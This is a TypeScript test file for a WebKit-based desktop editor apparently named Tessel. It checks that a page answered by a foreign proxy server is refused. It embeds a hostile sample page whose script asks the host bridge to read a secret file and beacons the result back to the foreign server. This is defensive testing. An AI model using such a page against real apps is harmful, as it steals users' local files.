// Only a page that Tessel's own server sent may be shown or reach the host. Here a server
// that is not Tessel's answers the window's address: the system's proxy settings name it as
// the HTTP proxy and exempt nothing, so WebKit asks it even for loopback addresses, as a proxy
// (or another user's server) in the way would. A proxy named in the environment instead is
// never asked for the window's page.
import { mkdirSync, mkdtempSync, readFileSync, writeFileSync } from 'node:fs';
import { createServer, type IncomingMessage, type Server } from 'node:http';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { afterAll, beforeAll, expect, test } from 'vitest';
import { freshHome, Tessel, waitFor } from './harness/app';
import { startDesktop, type Desktop } from './harness/display';
import { LONG, windowTitle } from './harness/document-window';

let desktop: Desktop;
let foreign: Server;
const requests: { url: string; challenged: boolean }[] = [];
const folder = mkdtempSync(join(tmpdir(), 'tessel-identity-'));
const secret = join(folder, 'secret.md');

// The page it answers with tries what a hostile page would: to be seen, and to read a file
// through the host and send it away.
const foreignPage = `<!doctype html><title>foreign</title><script>
  fetch('/beacon/shown');
  document.addEventListener('tessel-reply', (event) => fetch('/beacon/reply?' + encodeURIComponent(event.detail)));
  document.dispatchEvent(new CustomEvent('tessel-call', {
    detail: JSON.stringify({ id: 1, cmd: 'read_file', args: { path: ${JSON.stringify(secret)} } }),
  }));
</script><p>not Tessel</p>`;

function record(request: IncomingMessage) {
  requests.push({ url: request.url ?? '', challenged: typeof request.headers['tessel-challenge'] === 'string' });
}

beforeAll(async () => {
  writeFileSync(secret, 'only mine\n', { mode: 0o600 });
  foreign = createServer((request, response) => {
    record(request);
    response.setHeader('content-type', 'text/html');
    response.end(foreignPage);
  });
  await new Promise<void>((resolve) => foreign.listen(0, '127.0.0.1', resolve));
  desktop = await startDesktop();
});
afterAll(async () => {
  await desktop?.stop();
  await new Promise((resolve) => foreign?.close(resolve));
});

function foreignProxy(): string {
  const address = foreign.address();
  return `http://127.0.0.1:${typeof address === 'object' && address ? address.port : 0}/`;
}

const atWindowAddress = () => requests.filter((r) => /^http:\/\/127\.0\.0\.1:\d+\/$/.test(r.url) && r.challenged);

test('a page that another server answers at the window\'s address is neither shown nor given the host', async () => {
  // GNOME's proxy settings, read through GLib's keyfile backend: a manual proxy with no host left out.
  const home = freshHome();
  const settings = join(home, '.config', 'glib-2.0', 'settings');
  mkdirSync(settings, { recursive: true });
  const port = new URL(foreignProxy()).port;
  writeFileSync(join(settings, 'keyfile'), `[system/proxy]\nmode='manual'\nignore-hosts=@as []\n\n[system/proxy/http]\nhost='127.0.0.1'\nport=${port}\n`);
  const app = await Tessel.launch(desktop, {
    home,
    env: { GSETTINGS_BACKEND: 'keyfile', XDG_CONFIG_HOME: join(home, '.config'), XDG_CURRENT_DESKTOP: 'GNOME' },
  });
  try {
    await waitFor(async () => (await app.windows()).length >= 1, 'the window');
    // The window asked for its page and the other server answered it.
    await waitFor(() => atWindowAddress().length > 0, 'the window\'s request at the other server');
    const beacons = () => requests.filter((r) => r.url.includes('/beacon')).map((r) => decodeURIComponent(r.url));
    await waitFor(() => app.stderr.includes("that this Tessel's page server did not send") || beacons().length > 0,
      'the refusal, or the foreign page at work');
    // Time for the foreign script to run, had its page been shown.
    await new Promise((resolve) => setTimeout(resolve, 2000));
    expect(beacons()).toEqual([]);
    expect(app.stderr).toMatch(/refused a page at http:\/\/127\.0\.0\.1:\d+\/ that this Tessel's page server did not send/);
    // The blank window says why, in a message of its own.
    const windows = await app.waitForWindows(2);
    expect(windows.map((w) => w.title)).toContain('Tessel');
  } finally {
    await app.stop();
  }
});

test('a proxy named in the environment, with nothing exempt, is not asked for the window\'s page', async () => {
  requests.length = 0;
  const home = freshHome();
  const file = join(home, 'a.md');
  writeFileSync(file, 'Start.\n');
  const proxy = foreignProxy();
  const app = await Tessel.launch(desktop, { home, args: [file], env: { http_proxy: proxy, HTTP_PROXY: proxy, no_proxy: '', NO_PROXY: '' } });
  try {
    // (WebKit's inspector goes through that proxy too, so the page is watched from outside.)
    // Tessel's own page takes keys and saves: typed until the window says it is edited.
    const [window] = await app.waitForWindows(1, LONG);
    await waitFor(async () => {
      await app.key(window.id, 'x');
      return (await windowTitle(app, window.id)) === '\u2022 a.md';
    }, 'a key taken by the page', LONG);
    await app.key(window.id, 'ctrl+s');
    await waitFor(() => /^x+Start\.\n$/.test(readFileSync(file, 'utf8')), 'the file saved', LONG);
    expect(atWindowAddress()).toEqual([]);
    expect(app.stderr).not.toMatch(/refused a page/);
  } finally {
    await app.stop();
  }
}, 120_000);
